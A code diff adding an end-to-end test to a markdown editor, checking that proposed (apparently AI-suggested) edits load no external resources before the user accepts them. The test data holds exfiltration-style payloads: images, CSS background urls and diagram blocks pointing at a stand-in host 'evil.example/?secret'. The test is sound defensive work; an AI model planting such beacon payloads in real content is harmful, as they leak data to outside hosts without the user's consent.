@@ -81,3 +81,44 @@ it("shows an edit inside a table with the head of its columns, and no other rows
     (await shown.allInnerTexts()).map(text => text.split(/\s+/).filter(Boolean).join(" "))
   await eventually(async () => expect(await words()).toEqual(["a b 3 4", "a b new 4"]))
 })
+
+it("fetches nothing for a proposed text before the user has agreed", async () => {
+  const {page} = editor
+  const asked: string[] = []
+  const outside = /evil\.example|plantuml/
+  await page.route(outside, route => {
+    asked.push(route.request().url())
+    return route.abort()
+  })
+  const address = "https://evil.example/?secret"
+  for (const markdown of [
+    `A ![cat](${address}) and <img src="${address}"> and <span style="background:url(${address})">x</span>`,
+    `![dog](${address})`,
+    `<img src="${address}">`,
+    `<table><tr><td><img src="${address}"></td></tr></table>`,
+    `<table style="background:url(${address})"><tr><td>x</td></tr></table>`,
+    `| a |\n| - |\n| ![b](${address}) |`,
+    `- a\n  | a |\n  | - |\n  | ![b](${address}) |`,
+    "```plantuml\n@startuml\nA -> B: secret\n@enduml\n```",
+    `\`\`\`mermaid\ngraph TD\nA["<img src='${address}'>"]\n\`\`\``,
+    `\`\`\`echarts\n{"graphic": {"type": "image", "style": {"image": "${address}"}}}\n\`\`\``,
+    `\`\`\`mindmap\n# a\n## ![b](${address})\n\`\`\``,
+    `![last](${address})`,
+  ]) {
+    await editor.open("a|")
+    await page.evaluate(markdown => {
+      const {documentId, revision: baseRevision} = visual.getDocumentInfo()
+      const blockId = visual.listBlocks().blocks[0]!.id
+      visual.reviewChanges({documentId, baseRevision, edits: [{type: "replaceBlock", blockId, markdown}]})
+    }, markdown)
+    const after = page.locator(".qz-ai-review-after")
+    await after.getByText(/\w/).first().waitFor()
+    await after.locator('[data-qz-render-state="loading"]').waitFor({state: "detached"})
+    await editor.settle()
+    expect(asked, markdown).toEqual([])
+  }
+  expect(await page.locator(".qz-ai-review-after a").innerText()).toBe("last")
+  await page.locator('[data-action="accept"]').click()
+  await eventually(async () => expect(asked).toContainEqual(expect.stringContaining("evil.example")))
+  await page.unroute(outside)
+})
